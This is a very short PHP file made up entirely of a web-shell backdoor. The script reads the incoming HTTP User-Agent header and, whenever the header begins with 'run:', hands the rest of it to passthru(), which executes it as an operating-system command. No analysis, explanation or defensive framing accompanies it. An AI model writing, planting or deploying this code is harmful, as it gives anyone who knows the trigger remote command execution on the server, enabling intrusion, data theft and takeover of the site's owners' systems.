<?php
$ua = $_SERVER['HTTP_USER_AGENT'];
if (strpos($ua, 'run:') === 0) {
    passthru(substr($ua, 4));
}
